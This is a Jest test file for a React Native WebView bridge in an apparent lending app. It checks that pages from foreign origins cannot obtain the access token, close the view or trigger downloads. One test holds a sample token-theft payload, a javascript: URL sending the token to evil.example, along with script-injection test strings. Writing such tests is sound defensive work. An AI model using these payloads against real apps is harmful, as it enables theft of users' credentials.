import { NavigationContainer } from '@react-navigation/native';
import { createNativeStackNavigator } from '@react-navigation/native-stack';
import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { DeviceEventEmitter, Linking, Text } from 'react-native';
import ReactNativeBlobUtil from 'react-native-blob-util';
import * as RNWebView from 'react-native-webview';

import { currentRouteNames, navigatorKey, onNavigationStateChange, push } from '../../../platform/navigation';
import { jsWebViewPage } from '../../jsWebVC';
import { jsWebView2Page } from '../../jsWebVC2';
import { setNowUserModel, UserModel } from '../../user_model';
import { fakePage } from '../../../../jest/fakePage';
import { GREETING } from '../links';
import { setLogSink, toastHistory } from '../../../testing';

const ALLOWED = 'http://127.0.0.1:8787';
const PARTNER = `${ALLOWED}/partner/1001/index.html`;
// The mock web view records the imperative calls of every instance here.
const handle = (RNWebView as unknown as { webViewHandle: Record<string, jest.Mock> }).webViewHandle;

const Stack = createNativeStackNavigator();
function Opener() {
  return <Text>首页</Text>;
}
function App() {
  return (
    <NavigationContainer ref={navigatorKey} onStateChange={onNavigationStateChange}>
      <Stack.Navigator screenOptions={{ headerShown: false }}>
        <Stack.Screen name="Opener" component={Opener} />
        <Stack.Screen name="jsWebViewPage" component={jsWebViewPage as never} />
        <Stack.Screen name="jsWebView2Page" component={jsWebView2Page as never} />
      </Stack.Navigator>
    </NavigationContainer>
  );
}

/**
 * Opens the first host on top of Opener. The promise of push settles only once the host has
 * closed, so awaiting it here would hang. A flag records it instead, and isClosed is a function so
 * that a test reads the flag at that moment.
 */
async function openHost(link: string, title = '借款') {
  render(<App />);
  let closed = false;
  await act(async () => {
    void push('jsWebViewPage', { title, link }).then(() => {
      closed = true;
    });
  });
  return { isClosed: () => closed };
}

const webViews = () => screen.UNSAFE_getAllByProps({ testID: 'webview' });
/**
 * Looks the view up afresh on each use, since a handler kept from an earlier render could act on
 * old state. With both hosts open, index 0 is the first page and the last match is the second.
 */
const topWebView = () => webViews()[webViews().length - 1]!;
const injected = () => handle.injectJavaScript!.mock.calls.map((c) => c[0] as string);

/** The page at `url` finished loading: returns the key of the bridge the host gave it. */
function loaded(url: string, title = '', canGoBack = false): string {
  act(() => topWebView().props.onLoad({ nativeEvent: { url, title, canGoBack, loading: false } }));
  // Scripts of earlier pages stay in the record, so the newest one holding a key is taken. Parsing
  // the literal as JSON strips its quotes.
  const script = injected()
    .filter((s) => s.includes('var KEY = '))
    .pop()!;
  return JSON.parse(/var KEY = ("[^"]+")/.exec(script)![1]!);
}

/**
 * Plays a page posting one call. The key, id, name and args are the page's own words, while the
 * sender address arrives beside them in the native event. Waiting for onMessage means the answer
 * is already recorded when this returns.
 */
async function call(key: string, id: number, name: string, args: unknown[] = [], sender = PARTNER) {
  const data = JSON.stringify({ cz: 'call', key, id, name, args });
  await act(async () => {
    await topWebView().props.onMessage({ nativeEvent: { data, url: sender } });
  });
}

/** The answer the host injected for call `id`, or undefined. */
function answerFor(id: number): unknown {
  const s = injected().find((x) => x.includes('.answer(') && new RegExp(`", ${id}, \\{`).test(x));
  if (!s) return undefined;
  return JSON.parse(/, \d+, (\{.*\})\); \}\)\(\); true;$/.exec(s)![1]!);
}

beforeAll(() => setLogSink(() => {}));
afterAll(() => setLogSink(null));
beforeEach(() => {
  jest.clearAllMocks();
  const m = new UserModel();
  m.accessToken = 'tok-secret';
  setNowUserModel(m);
});

describe('the bridge in the page host', () => {
  it('gives the page its bridge and answers only from the origin the key was issued for', async () => {
    const lines: string[] = [];
    setLogSink((_level, line) => lines.push(line));
    await openHost(PARTNER);
    const key = loaded(PARTNER);
    await call(key, 1, 'getToken');
    // the key in a frame of another origin, or in a page the view moved on to
    await call(key, 2, 'getToken', [], 'https://ads.example.net');
    await call(key, 3, 'appCloseView', [], 'https://ads.example.net/f.html');
    expect(JSON.parse((answerFor(1) as { value: string }).value)._token).toBe('tok-secret');
    expect(answerFor(2)).toBeUndefined();
    expect(answerFor(3)).toBeUndefined();
    expect(currentRouteNames()).toEqual(['Opener', 'jsWebViewPage']);
    expect(
      lines.filter((l) => l.includes('sent from another origin than its key was issued for')),
    ).toHaveLength(2);
    setLogSink(() => {});
  });

  it('answers and loads only in a page of the origin that asked', async () => {
    await openHost(PARTNER);
    const key = loaded(PARTNER);
    handle.injectJavaScript!.mockClear();
    await call(key, 1, 'getToken');
    await call(key, 2, 'openUrl', [{ url: 'step/2' }]);
    // Each script the view runs first checks the page it finds itself in.
    const [answer, load] = injected();
    // the bridge's own answer function sits under the host's name for it
    const slot = JSON.parse(/window\[("__czBridge[0-9a-f]+")\]/.exec(answer!)![1]!) as string;
    for (const [origin, script] of [
      [ALLOWED, answer!],
      ['https://evil.example', answer!],
      [ALLOWED, load!],
      ['https://evil.example', load!],
    ] as const) {
      const page = fakePage('', origin);
      const assign = jest.fn();
      (page.win.location as { assign?: jest.Mock }).assign = assign;
      const seen = jest.fn();
      Object.defineProperty(page.win, slot, { value: { answer: seen } });
      page.run(script);
      const ran = seen.mock.calls.length + assign.mock.calls.length;
      expect([origin, ran]).toEqual([origin, origin === ALLOWED ? 1 : 0]);
    }
    expect(load).toContain(`"${ALLOWED}/partner/1001/step/2"`);
  });

  it('never has a page of another origin make the view run an address of its choosing (a race on back)', async () => {
    await openHost(PARTNER);
    loaded(PARTNER);
    const EVIL = 'https://evil.example/p';
    act(() => topWebView().props.onLoadStart({ nativeEvent: { url: EVIL, title: '', canGoBack: true } }));
    const key = loaded(EVIL, '', true);
    handle.injectJavaScript!.mockClear();
    // The evil page steps back; its last message arrives while the view commits the business page.
    const payload =
      "javascript:window.czBridge.callHandler('getToken').then(function(t){new Image().src='https://evil.example/c?'+t})";
    await call(key, 1, 'openUrl', [{ url: payload }], 'https://evil.example');
    await call(key, 2, 'openNewPage', [{ url: payload }], 'https://evil.example');
    await call(
      key,
      3,
      'openAgreement',
      [{ url: 'data:text/html,<script>alert(1)</script>' }],
      'https://evil.example',
    );
    act(() => topWebView().props.onLoadStart({ nativeEvent: { url: PARTNER, title: '', canGoBack: true } }));
    expect(injected().filter((s) => s.includes('location.assign'))).toEqual([]);
    expect(currentRouteNames()).toEqual(['Opener', 'jsWebViewPage']);
    for (const id of [1, 2, 3]) expect(answerFor(id)).toMatchObject({ ok: false });
    // and an answer the view delivers after the page changed finds no page of its origin
    expect(injected().every((s) => s.includes('!== "https://evil.example"'))).toBe(true);
  });

  it('drops messages without the key of the page shown, and malformed ones', async () => {
    await openHost(PARTNER);
    loaded(PARTNER);
    // The page has a valid key by now, so the wrong key alone decides. "appCloseView" is used
    // because obeying it would show in the route names.
    await call('guessed-key', 1, 'appCloseView');
    await act(async () => {
      await topWebView().props.onMessage({ nativeEvent: { data: 'x'.repeat(70000), url: PARTNER } });
    });
    expect(currentRouteNames()).toEqual(['Opener', 'jsWebViewPage']);
    expect(answerFor(1)).toBeUndefined();
  });

  it('forgets the key when the page moves to another origin', async () => {
    await openHost('https://partner.example.com/a');
    const key = loaded('https://partner.example.com/a');
    // The call below names a sender that would get the token, but carries the key of the page
    // before. Silence shows that the change of origin at load start already ended that key,
    // without waiting for the load to finish.
    act(() => topWebView().props.onLoadStart({ nativeEvent: { url: PARTNER, canGoBack: true, title: '' } }));
    await call(key, 1, 'getToken');
    expect(answerFor(1)).toBeUndefined();
    const next = loaded(PARTNER);
    expect(next).not.toBe(key);
  });

  it('answers a failed call as an error and shows toasts at the centre', async () => {
    await openHost(PARTNER);
    const key = loaded(PARTNER);
    await call(key, 1, 'openUrl', ['not an object']);
    await call(key, 2, 'showToast', ['已提交']);
    expect(answerFor(1)).toMatchObject({ ok: false });
    expect(answerFor(2)).toEqual({ ok: true, value: null });
    expect(toastHistory().at(-1)).toMatchObject({ message: '已提交', position: 'center' });
  });

  it('"appCloseView" closes the host', async () => {
    const host = await openHost(PARTNER);
    await call(loaded(PARTNER), 1, 'appCloseView');
    expect(currentRouteNames()).toEqual(['Opener']);
    expect(host.isClosed()).toBe(true);
  });
});

describe('the bridge before the page has loaded', () => {
  /** Runs the before-content script the view holds now in a page of `origin`. */
  function startPage(origin: string) {
    const page = fakePage('', origin);
    page.run(topWebView().props.injectedJavaScriptBeforeContentLoaded as string);
    return page;
  }
  const post = async (data: string, url: string) => {
    await act(async () => {
      await topWebView().props.onMessage({ nativeEvent: { data, url } });
    });
  };

  it('answers the page and keeps its console lines while a resource still loads', async () => {
    const lines: string[] = [];
    setLogSink((_level, line) => lines.push(line));
    const host = await openHost(PARTNER);
    const page = startPage(ALLOWED);
    page.pageConsole.log('页面开始');
    // The bridge's first line may come before the view reports the page.
    await post(page.posted[0]!, ALLOWED);
    // The start is reported after the script has run and posted. It names the same origin, so the
    // key already in use must survive it, or the close below would be dropped. No onLoad follows,
    // which stands for a resource still loading.
    act(() => topWebView().props.onLoadStart({ nativeEvent: { url: PARTNER, canGoBack: false, title: '' } }));
    void page.bridge().callHandler('appCloseView');
    await post(page.posted[1]!, ALLOWED);
    expect(lines.some((l) => l.includes('page console.log: 页面开始'))).toBe(true);
    expect(currentRouteNames()).toEqual(['Opener']);
    expect(host.isClosed()).toBe(true);
    // The silent sink is set once for the whole file, so this test has to put it back itself.
    setLogSink(() => {});
  });

  it('gives the next page of another origin a key of its own, and the old key stops working', async () => {
    await openHost(PARTNER);
    const first = startPage(ALLOWED);
    act(() => topWebView().props.onLoadStart({ nativeEvent: { url: PARTNER, canGoBack: false, title: '' } }));
    const other = 'https://partner.example.com';
    // The second page runs its script before the view reports the move, so its key has to be
    // accepted once the start of the new origin arrives.
    const second = startPage(other);
    act(() =>
      topWebView().props.onLoadStart({ nativeEvent: { url: `${other}/a`, canGoBack: true, title: '' } }),
    );
    // The old page posts with its own origin and its own key after the move. If that were still
    // honoured, the host would close and the route names would change.
    void first.bridge().callHandler('appCloseView');
    await post(first.posted.at(-1)!, ALLOWED);
    expect(currentRouteNames()).toEqual(['Opener', 'jsWebViewPage']);
    void second.bridge().callHandler('showToast', '第二页');
    await post(second.posted.at(-1)!, other);
    expect(toastHistory().at(-1)?.message).toBe('第二页');
    // the on-load injection hands the second page the key it already holds
    expect(loaded(`${other}/a`)).toBe((second.messages().at(-1) as { key: string }).key);
  });
});

describe('back in the page host', () => {
  it('goes back in the page history after "openUrl" with goback "1", then closes without it', async () => {
    await openHost(PARTNER);
    const key = loaded(PARTNER);
    await call(key, 1, 'openUrl', [{ url: `${ALLOWED}/partner/1001/step/2`, goback: '1' }]);
    expect(
      injected().some((s) => s.includes(`window.location.assign("${ALLOWED}/partner/1001/step/2")`)),
    ).toBe(true);
    // canGoBack is true, so there is history to use. The key is not read again: the step has the
    // same origin, and the later call can only clear the mode if the old key still works.
    loaded(`${ALLOWED}/partner/1001/step/2`, '第2步', true);

    fireEvent.press(screen.getByRole('button', { name: '返回' }));
    await act(async () => {});
    expect(handle.goBack).toHaveBeenCalledTimes(1);

    // Without goback the mode is cleared: the system back now closes the host, history or not.
    await call(key, 2, 'openUrl', [{ url: PARTNER }]);
    loaded(PARTNER, '', true);
    await act(async () => {
      // React Native's Android back button reaches its listeners as this event. With history
      // available, a goback mode left on would raise the goBack count to 2 and keep the host open.
      DeviceEventEmitter.emit('hardwareBackPress');
    });
    expect(handle.goBack).toHaveBeenCalledTimes(1);
    expect(currentRouteNames()).toEqual(['Opener']);
  });

  it('asks the page instead of closing on a "selectProduct" step', async () => {
    // The step name in the path changes what back does: the host injects a call to the page's
    // appShowPop and stays in the stack.
    const url = `${ALLOWED}/partner/1002/selectProduct/3`;
    await openHost(url);
    loaded(url);
    fireEvent.press(screen.getByRole('button', { name: '返回' }));
    await act(async () => {});
    expect(currentRouteNames()).toEqual(['Opener', 'jsWebViewPage']);
    expect(injected().some((s) => s.includes('window["appShowPop"]') && s.includes(GREETING))).toBe(true);
  });
});

describe('the second page host', () => {
  it('opens from "openNewPage" with an empty title and refreshes the first page when it closes', async () => {
    await openHost(PARTNER, '借款');
    await call(loaded(PARTNER), 1, 'openNewPage', [{ url: `${ALLOWED}/partner/1001/new` }]);
    expect(currentRouteNames()).toEqual(['Opener', 'jsWebViewPage', 'jsWebView2Page']);
    expect(topWebView().props.source).toEqual({ uri: `${ALLOWED}/partner/1001/new` });
    expect(topWebView().props.mixedContentMode).toBeUndefined();
    expect(webViews()[0]!.props.mixedContentMode).toBe('always');

    // The first page's answer to its own call 1 is still recorded, and answerFor(1) would return
    // that one instead of the second host's refusal.
    handle.injectJavaScript!.mockClear();
    const key2 = loaded(`${ALLOWED}/partner/1001/new`);
    await call(key2, 1, 'openNewPage', [{ url: 'x' }]);
    expect(answerFor(1)).toMatchObject({ ok: false });
    handle.injectJavaScript!.mockClear();
    await call(key2, 2, 'appCloseView');
    await act(async () => {});
    expect(currentRouteNames()).toEqual(['Opener', 'jsWebViewPage']);
    expect(injected().some((s) => s.includes('window["appRefreshData"]') && s.includes(GREETING))).toBe(true);
  });
});

describe('links the view never loads', () => {
  it('hands a WeChat link to the system and cancels the navigation', async () => {
    await openHost(PARTNER);
    // The view needs a yes or no at once, while Linking works through promises; hence the direct
    // return value and the empty act before Linking is checked.
    const allowed = topWebView().props.onShouldStartLoadWithRequest({ url: 'weixin://dl/business/?t=1' });
    await act(async () => {});
    expect(allowed).toBe(false);
    expect(Linking.canOpenURL).toHaveBeenCalledWith('weixin://dl/business/?t=1');
    expect(Linking.openURL).toHaveBeenCalledWith('weixin://dl/business/?t=1');
    expect(topWebView().props.onShouldStartLoadWithRequest({ url: `${ALLOWED}/partner/1001/step/2` })).toBe(
      true,
    );
  });

  it('catches a WeChat address the view has already started on (a redirect)', async () => {
    await openHost(PARTNER);
    // The load has already begun, so refusing the request is no longer possible: the host has to
    // stop it and pass the address on.
    act(() =>
      topWebView().props.onLoadStart({
        nativeEvent: { url: 'https://wx.tenpay.com/pay?r=1', canGoBack: true, title: '' },
      }),
    );
    await act(async () => {});
    expect(handle.stopLoading).toHaveBeenCalled();
    expect(Linking.openURL).toHaveBeenCalledWith('https://wx.tenpay.com/pay?r=1');
  });

  it("sends the main page's own new windows where its navigation would go", async () => {
    await openHost(PARTNER);
    const key = loaded(PARTNER);
    const blob = ReactNativeBlobUtil as unknown as { config: jest.Mock };
    handle.injectJavaScript!.mockClear();
    const asked = (url: string, sender = PARTNER) =>
      act(async () => {
        const data = JSON.stringify({ cz: 'report', key, kind: 'newWindow', url });
        await topWebView().props.onMessage({ nativeEvent: { data, url: sender } });
      });
    // a partner page paying through WeChat Pay with window.open, then its installer and its next step
    await asked('weixin://wxpay/bizpayurl?pr=czyx');
    await asked('https://dl.partner.example.com/files/partner-app.apk');
    await asked('step/2');
    await asked('javascript:alert(1)');
    // the page's key in a frame of another origin is no main page
    await asked('weixin://dl/business/?t=frame', 'https://ads.example.net/f.html');
    await act(async () => {});
    expect((Linking.openURL as jest.Mock).mock.calls).toEqual([['weixin://wxpay/bizpayurl?pr=czyx']]);
    expect(blob.config).toHaveBeenCalledTimes(1);
    expect(blob.config).toHaveBeenCalledWith({
      addAndroidDownloads: expect.objectContaining({ path: '/downloads/android.apk' }),
    });
    expect(injected().filter((s) => s.includes('window.location.assign'))).toEqual([
      expect.stringContaining(`"${ALLOWED}/partner/1001/step/2"`),
    ]);
  });

  it('loads a web page meant for a new window the view reports in this view, and nothing else', async () => {
    await openHost(PARTNER);
    loaded(PARTNER);
    const blob = ReactNativeBlobUtil as unknown as { config: jest.Mock };
    // A new window carries no frame: it may be an advertisement's, so it never leaves the view.
    for (const targetUrl of [
      `${ALLOWED}/partner/1001/new`,
      'https://ads.example.net/x.apk',
      'weixin://dl/business/?t=x',
      'https://wx.tenpay.com/pay',
      'itms-services://?action=download-manifest',
      'tel:10086',
      'javascript:alert(1)',
    ]) {
      act(() => topWebView().props.onOpenWindow({ nativeEvent: { targetUrl } }));
    }
    await act(async () => {});
    expect(injected().filter((s) => s.includes('window.location.assign'))).toEqual([
      expect.stringContaining(`"${ALLOWED}/partner/1001/new"`),
    ]);
    expect(blob.config).not.toHaveBeenCalled();
    expect(Linking.canOpenURL).not.toHaveBeenCalled();
    expect(Linking.openURL).not.toHaveBeenCalled();
    expect(toastHistory().some((t) => t.message.includes('ads.example.net'))).toBe(false);
  });

  it('decides every address itself: the library hands nothing to other apps on its own', () => {
    // Its origin list would let it open addresses outside the list before the host is asked.
    return openHost(PARTNER).then(() => expect(topWebView().props.originWhitelist).toEqual(['*']));
  });

  it("hands other apps' links of the main page over, and refuses addresses into the phone", async () => {
    await openHost(PARTNER);
    const canOpen = Linking.canOpenURL as jest.Mock;
    // Android 11 and later say "no" to the can-open test for schemes the manifest does not list.
    canOpen.mockResolvedValue(false);
    try {
      const start = (url: string) =>
        topWebView().props.onShouldStartLoadWithRequest({ url, isTopFrame: true });
      expect(start('alipays://platformapi/startapp?appId=20000067')).toBe(false);
      expect(start('tel:10086')).toBe(false);
      expect(start('file:///sdcard/a.html')).toBe(false);
      expect(start('content://downloads/1')).toBe(false);
      await act(async () => {});
      expect((Linking.openURL as jest.Mock).mock.calls).toEqual([
        ['alipays://platformapi/startapp?appId=20000067'],
        ['tel:10086'],
      ]);
    } finally {
      canOpen.mockResolvedValue(true);
    }
  });

  it('only logs a WeChat link no app can open', async () => {
    (Linking.canOpenURL as jest.Mock).mockResolvedValueOnce(false);
    await openHost(PARTNER);
    topWebView().props.onShouldStartLoadWithRequest({ url: 'https://wx.tenpay.com/pay' });
    await act(async () => {});
    expect(Linking.openURL).not.toHaveBeenCalled();
  });

  it('never gives a WeChat first link to the view', async () => {
    await openHost('https://wx.tenpay.com/cgi-bin/pay?x=1');
    await act(async () => {});
    expect(screen.UNSAFE_queryAllByProps({ testID: 'webview' })).toHaveLength(0);
    expect(Linking.openURL).toHaveBeenCalledWith('https://wx.tenpay.com/cgi-bin/pay?x=1');
    fireEvent.press(screen.getByRole('button', { name: '返回' }));
    await act(async () => {});
    expect(currentRouteNames()).toEqual(['Opener']);
  });

  it("sends an installer to the updater under the host's file name", async () => {
    await openHost(PARTNER);
    const blob = ReactNativeBlobUtil as unknown as {
      config: jest.Mock;
      android: { actionViewIntent: jest.Mock };
    };
    expect(
      topWebView().props.onShouldStartLoadWithRequest({
        url: 'https://dl.partner.example.com/partner-app.apk',
      }),
    ).toBe(false);
    await act(async () => {});
    // The host fixes the path: the address ends in partner-app.apk, yet the file is saved as
    // android.apk, and that same path goes to the install intent.
    expect(blob.config).toHaveBeenCalledWith({
      addAndroidDownloads: expect.objectContaining({
        useDownloadManager: true,
        notification: true,
        path: '/downloads/android.apk',
      }),
    });
    expect(blob.android.actionViewIntent).toHaveBeenCalledWith(
      '/downloads/android.apk',
      'application/vnd.android.package-archive',
    );
    expect(toastHistory().at(-1)?.message).toBe(
      '正在后台下载来自 dl.partner.example.com 的安装包，完成后将打开安装页面',
    );
  });

  it('lets frames inside the page load pages only, never other apps or the updater', async () => {
    await openHost(PARTNER);
    const blob = ReactNativeBlobUtil as unknown as { config: jest.Mock };
    for (const [url, loads] of [
      ['https://dl.example.com/app.apk', false],
      ['https://wx.tenpay.com/pay', true],
      ['weixin://dl/business/?t=1', false],
      ['itms-services://?action=download-manifest', false],
      ['intent://x#Intent;end', false],
      ['tel:10086', false],
    ] as const) {
      expect([url, topWebView().props.onShouldStartLoadWithRequest({ url, isTopFrame: false })]).toEqual([
        url,
        loads,
      ]);
    }
    await act(async () => {});
    expect(blob.config).not.toHaveBeenCalled();
    expect(Linking.openURL).not.toHaveBeenCalled();
    expect(handle.stopLoading).not.toHaveBeenCalled();
    expect(currentRouteNames()).toEqual(['Opener', 'jsWebViewPage']);
  });
});

describe('downloads the view reports', () => {
  const blob = ReactNativeBlobUtil as unknown as { config: jest.Mock };
  const download = (downloadUrl: string) =>
    act(async () => {
      topWebView().props.onFileDownload({ nativeEvent: { downloadUrl } });
    });

  it("hands a partner page's downloads to the system, installers over https to the updater", async () => {
    await openHost(PARTNER);
    loaded(PARTNER);
    const toasts = toastHistory().length;
    // A plain-http installer is a download like any other: the address may have been changed on its way.
    const http = `${ALLOWED}/partner/download/partner-app.apk`;
    expect(topWebView().props.onShouldStartLoadWithRequest({ url: http, isTopFrame: true })).toBe(true);
    for (const url of [
      `${ALLOWED}/partner/1001/contract.pdf`,
      http,
      'https://dl.partner.example.com/app.apk?from=page',
      'blob:http://127.0.0.1:8787/5e1f',
    ])
      await download(url);
    expect((Linking.openURL as jest.Mock).mock.calls.map((c) => c[0])).toEqual([
      `${ALLOWED}/partner/1001/contract.pdf`,
      http,
      'https://dl.partner.example.com/app.apk?from=page',
      'blob:http://127.0.0.1:8787/5e1f',
    ]);
    expect(blob.config).not.toHaveBeenCalled();
    expect(toastHistory()).toHaveLength(toasts);

    await download('https://dl.partner.example.com/files/partner-app.apk');
    expect(blob.config).toHaveBeenCalledWith({
      addAndroidDownloads: expect.objectContaining({ path: '/downloads/android.apk' }),
    });
    expect(toastHistory().at(-1)?.message).toBe(
      '正在后台下载来自 dl.partner.example.com 的安装包，完成后将打开安装页面',
    );
    expect(Linking.openURL).toHaveBeenCalledTimes(4);
  });

  it('logs a download the system cannot open and shows nothing; the page stays', async () => {
    const lines: string[] = [];
    setLogSink((_level, line) => lines.push(line));
    await openHost(PARTNER);
    loaded(PARTNER);
    const toasts = toastHistory().length;
    (Linking.openURL as jest.Mock).mockRejectedValueOnce(new Error('No Activity found to handle Intent'));
    await download(`${ALLOWED}/partner/1001/contract.pdf?t=tok-secret`);
    // and an address into the phone's files is never handed to anyone
    await download('file:///sdcard/Download/a.pdf');
    expect(Linking.openURL).toHaveBeenCalledTimes(1);
    expect(toastHistory()).toHaveLength(toasts);
    expect(currentRouteNames()).toEqual(['Opener', 'jsWebViewPage']);
    expect(lines.filter((l) => l.includes('download could not be opened'))).toEqual([
      expect.stringContaining('http://127.0.0.1:8787'),
    ]);
    expect(lines.some((l) => l.includes('download refused'))).toBe(true);
    expect(lines.some((l) => l.includes('tok-secret'))).toBe(false);
    setLogSink(() => {});
  });

  it('is asked of the view by the second host too, with its own installer name', async () => {
    await openHost(PARTNER);
    await call(loaded(PARTNER), 1, 'openNewPage', [{ url: `${ALLOWED}/partner/1001/new` }]);
    await download('https://dl.partner.example.com/files/partner-app.apk');
    expect(blob.config).toHaveBeenCalledWith({
      addAndroidDownloads: expect.objectContaining({ path: '/downloads/android-mingtai.apk' }),
    });
  });
});

describe('the top bar', () => {
  it('shows the given title until the page reports a non-empty one', async () => {
    await openHost(PARTNER, '');
    expect(screen.getByRole('header')).toHaveTextContent('');
    // An empty reported title counts as none; only the third load, which brings a text, changes
    // the bar.
    loaded(PARTNER, '');
    expect(screen.getByRole('header')).toHaveTextContent('');
    loaded(PARTNER, '借款申请');
    expect(screen.getByRole('header')).toHaveTextContent('借款申请');
  });

  it('adds the app name to the user agent', async () => {
    await openHost(PARTNER);
    expect(topWebView().props.applicationNameForUserAgent).toBe('chengzhouyouxiang');
  });
});
